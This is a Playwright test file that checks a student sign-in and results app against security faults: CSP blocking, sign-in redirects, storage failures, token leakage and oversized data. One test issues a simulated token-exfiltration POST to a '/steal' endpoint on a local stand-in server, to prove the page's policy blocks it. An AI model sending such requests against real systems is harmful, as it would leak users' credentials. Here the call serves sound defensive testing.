// Faults found by probing the app in the browser, each with the answer it must get: a redirect of the
// sign-in, a page script reaching another origin, a device too full to keep the sign-in, and what is
// stored in the clear.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './fixtures/service';
import { hugeTranscript } from './fixtures/huge-answers';
import { demoStudent, signIn } from './fixtures/sign-in';
import { storedEntries, storedKeys } from './fixtures/storage';

const amina = demoStudent('HS21001');

/** A server on another loopback origin that counts what reaches it. */
async function elsewhere(): Promise<{ origin: string; hits: string[]; close: () => Promise<void> }> {
  // The handler pushes into the same array the caller receives, so a test reads arrivals live
  // after its page has acted; a stray request would appear as "POST /steal".
  const hits: string[] = [];
  const server: Server = createServer((request, response) => {
    hits.push(`${request.method} ${request.url}`);
    // The wildcard lets a page on another origin read the answer. Without it the browser's own
    // cross-origin check would reject the fetch, and a test could not tell that from a block by
    // the page's policy.
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('{}');
  });
  // Port 0 has the system pick a free port, which is known only once listening has begun, so this
  // wait must come before address() is read.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    hits,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

test('the page carries its own policy, which keeps page scripts from reaching another origin', async ({
  page,
}) => {
  const other = await elsewhere();
  try {
    await page.goto('/');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("connect-src 'self'");
    expect(policy).toContain("script-src 'self'");
    // The function runs inside the page and cannot see the test's variables, so the origin is
    // passed in as an argument. Both outcomes become strings, which keeps a rejected fetch from
    // failing the evaluate call itself.
    const reached = await page.evaluate(
      (target) =>
        fetch(`${target}/steal`, { method: 'POST', body: 'token' }).then(
          () => 'reached',
          () => 'blocked',
        ),
      other.origin,
    );
    expect(reached).toBe('blocked');
    // A fetch can also reject after its request was delivered, so the empty list is what proves
    // that nothing left the page.
    expect(other.hits).toEqual([]);
  } finally {
    await other.close();
  }
});

test('a sign-in answered with a redirect to another origin goes nowhere and reads as no connection', async ({
  page,
}) => {
  const other = await elsewhere();
  try {
    // Status 307 keeps the method and the body, so a client that followed it would send the typed
    // sign-in on to the other server.
    await page.route('**/api/v1/auth/login', (route) =>
      route.fulfill({ status: 307, headers: { location: `${other.origin}/api/v1/auth/login` } }),
    );
    await signIn(page, amina);
    await expect(
      page
        .getByRole('alert')
        .filter({ hasText: 'No internet connection. Check your connection and try again.' }),
    ).toBeVisible();
    // Checked only after the alert is up: by then the sign-in has been given its outcome, while an
    // empty list before that would prove little.
    expect(other.hits).toEqual([]);
    await expect(page.getByPlaceholder('Enter your exam number')).toHaveValue('HS21001');
  } finally {
    await other.close();
  }
});

test('the version check answered with a redirect follows it nowhere, and the launch goes on', async ({
  page,
}) => {
  const followed: string[] = [];
  // A route sees only the first request of a redirect; the page's request events see each hop.
  page.on('request', (request) => {
    if (request.url().includes('/moved-version')) followed.push(request.url());
  });
  await page.route('**/api/v1/app-version', (route) =>
    route.fulfill({ status: 307, headers: { location: '/moved-version' } }),
  );
  await page.goto('/');
  // The school's name shows that the launch went on past the version check, which gives the empty
  // list below its meaning.
  await expect(page.getByText(amina.school)).toBeVisible();
  await expect(page.getByRole('dialog')).toHaveCount(0);
  expect(followed).toEqual([]);
});

test('a sign-in answered busy for a moment is sent again by itself, the button busy meanwhile', async ({
  page,
}) => {
  let attempts = 0;
  // The Promise executor runs synchronously and assigns this before the next statement, which is
  // why the definite assignment mark holds.
  let release!: () => void;
  const held = new Promise<void>((resolve) => (release = resolve));
  await page.route('**/api/v1/auth/login', async (route) => {
    attempts += 1;
    if (attempts === 1) {
      return route.fulfill({
        status: 503,
        headers: { 'retry-after': '1' },
        json: { success: false, message: 'The service is busy. Please try again in a moment.' },
      });
    }
    // The second attempt stays open until the test calls release, so the busy state can be checked
    // without racing the answer. The fallback then passes the request on to be answered normally.
    await held;
    return route.fallback();
  });
  await signIn(page, amina);
  // The count reaches 2 as the handler starts, before its answer. The longer timeout leaves room
  // for the one-second retry-after and the page's own delay.
  await expect.poll(() => attempts, { timeout: 15_000 }).toBe(2);
  await expect(page.getByRole('button', { name: 'Login' })).toHaveAttribute('aria-busy', 'true');
  await expect(page.getByRole('alert')).toHaveCount(0);
  release();
  await expect(page.getByText(amina.name)).toBeVisible();
});

test('a device too full to keep the sign-in shows the sign-in sentence and keeps no half a session', async ({
  page,
  request,
}) => {
  // An init script runs before the page's own scripts on every load, so the reload at the end
  // meets the same full storage. Only keys ending in student_json fail; the others are written as
  // usual, which is how half a session could arise.
  await page.addInitScript(() => {
    const setItem = Storage.prototype.setItem;
    Storage.prototype.setItem = function (key: string, value: string) {
      if (key.endsWith('student_json'))
        throw new DOMException('The quota has been exceeded.', 'QuotaExceededError');
      setItem.call(this, key, value);
    };
  });
  // The answer's body is read on its way through: a response read afterwards may already have been
  // dropped by the browser on a busy machine.
  let token = '';
  await page.route('**/api/v1/auth/login', async (route) => {
    const answer = await route.fetch();
    token = ((await answer.json()) as { data: { token: string } }).data.token;
    await route.fulfill({ response: answer });
  });
  // Listening starts before the sign-in, because the sign-out follows without any action by the
  // test and could be over before a later wait began.
  const signedOut = page.waitForResponse('**/api/v1/auth/logout');
  await signIn(page, amina);
  const banner = page.getByRole('alert');
  await expect(banner).toHaveText('Could not complete sign-in. Please try again or contact support.');
  // The session the device could not keep is ended on the service too, not left live for a day.
  await expect.poll(() => token).not.toBe('');
  const logout = await signedOut;
  expect(logout.request().headers().authorization).toBe(`Bearer ${token}`);
  expect(logout.status()).toBe(200);
  // The old token is tried directly against the service, outside the page: a 401 shows that the
  // session ended there and was not just forgotten on the device.
  const withToken = await request.get('/api/v1/dashboard', {
    headers: { authorization: `Bearer ${token}`, 'x-school-code': amina.schoolCode },
  });
  expect(withToken.status()).toBe(401);
  await expect(page.getByRole('button', { name: 'Login' })).toBeEnabled();
  await page.screenshot({
    path: 'artifacts/screenshots/login-storage-full-light.png',
    animations: 'disabled',
  });
  await expect
    .poll(async () => (await storedKeys(page)).filter((key) => /auth_token|student_json/.test(key)))
    .toEqual([]);

  await page.reload();
  await expect(page.getByText('Student Login')).toBeVisible();
});

test('a sign-in leaves neither the token nor the student in the clear, and puts the token in no address or console line', async ({
  page,
}) => {
  // Both listeners are attached before the sign-in, so its own requests and console lines are
  // among those searched.
  const addresses: string[] = [];
  const consoleLines: string[] = [];
  page.on('request', (request) => addresses.push(request.url()));
  page.on('console', (message) => consoleLines.push(message.text()));
  // The answer's body is read on its way through: a response read afterwards may already have been
  // dropped by the browser on a busy machine.
  let token = '';
  await page.route('**/api/v1/auth/login', async (route) => {
    const answer = await route.fetch();
    token = ((await answer.json()) as { data: { token: string } }).data.token;
    await route.fulfill({ response: answer });
  });
  await signIn(page, amina);
  await expect.poll(() => token).not.toBe('');
  await expect(page.getByText('Amina Okafor')).toBeVisible();
  // The name is drawn before the student record has surely reached storage: wait for the record itself.
  const studentRecord = async () =>
    (await storedEntries(page)).find(([key]) => key.endsWith('student_json'))?.[1] ?? '';
  await expect.poll(studentRecord).toMatch(/^v1:/);
  // Keys and values are joined into one text, so a name or token used within a key would be found
  // as well.
  const storedText = JSON.stringify(await storedEntries(page));
  expect(storedText).not.toContain(token);
  expect(storedText).not.toContain('Amina');
  expect(storedText).not.toContain('HS21001');
  expect(addresses.filter((address) => address.includes(token))).toEqual([]);
  expect(consoleLines.filter((line) => line.includes(token))).toEqual([]);
});

test('a 30 kilobyte refusal in one word shows its first 1,000 letters, and the form under it still takes typing', async ({
  page,
}) => {
  const word = 'x'.repeat(30_000);
  await page.route('**/api/v1/auth/login', (route) =>
    route.fulfill({ status: 422, json: { success: false, message: word } }),
  );
  await signIn(page, amina, { password: 'wrong-password' });
  // A plain string must match the alert's whole text: 1,000 letters and the ellipsis, 1,001
  // characters out of 30,000. One letter more would fail.
  await expect(page.getByRole('alert')).toHaveText(`${'x'.repeat(1_000)}\u2026`);
  const examNumber = page.getByPlaceholder('Enter your exam number');
  await examNumber.clear();
  await examNumber.pressSequentially('RA0457');
  await expect(examNumber).toHaveValue('RA0457');
});

test('a mark too large for plain digits shows as missing, never in exponent form', async ({ page }) => {
  let answered!: (subject: string) => void;
  const subject = new Promise<string>((resolve) => (answered = resolve));
  await page.route('**/api/v1/transcript', async (route) => {
    const answer = await route.fetch();
    const body = (await answer.json()) as {
      data: { academic_history: { subjects: { name: string; marks: Record<string, unknown> }[] }[] };
    };
    const first = body.data.academic_history[0]?.subjects[0];
    // 1e308 is still a finite number and survives JSON, so a check for finiteness alone lets it
    // through; JavaScript prints it as "1e+308", hence the search for "e+" below.
    if (first) for (const key of Object.keys(first.marks)) first.marks[key] = 1e308;
    await route.fulfill({ response: answer, json: body });
    answered(first?.name ?? '');
  });
  await signIn(page, amina);
  await page
    .getByRole('navigation', { name: 'Dashboard' })
    .getByRole('button', { name: 'Results', exact: true })
    .click();
  // Awaiting the name also waits until the altered transcript has been handed to the page. The
  // same subject may appear in several terms, so the first matching row is taken.
  const row = page.getByRole('row', { name: await subject }).first();
  await expect(row.getByRole('cell').first()).toHaveText('\u2014');
  await expect(row).not.toContainText('e+');
});

test('a transcript of 300 terms of 30 subjects draws its first term at once and still scrolls', async ({
  page,
}) => {
  await page.route('**/api/v1/transcript', async (route) => {
    const answer = await route.fetch();
    // The real answer is the base for 300 terms of 30 subjects, 9,000 subject rows in all.
    await route.fulfill({ response: answer, json: hugeTranscript(await answer.json(), 300, 30) });
  });
  await signIn(page, amina);
  await page
    .getByRole('navigation', { name: 'Dashboard' })
    .getByRole('button', { name: 'Results', exact: true })
    .click();
  const first = page.getByRole('table', { name: 'Term 1 of 300' });
  await expect(first.getByRole('row', { name: /Subject 30/ })).toBeVisible();
  const top = (await first.boundingBox())?.y ?? 0;
  // Wheel events go to whatever lies under the pointer, so it is moved over the page before
  // scrolling.
  await page.mouse.move(195, 600);
  await page.mouse.wheel(0, 1_500);
  // The box is measured from the viewport, so scrolling down lowers y: a table starting at 200
  // must get below -300. A missing box counts as unmoved and cannot pass.
  await expect.poll(async () => (await first.boundingBox())?.y ?? top).toBeLessThan(top - 500);
});
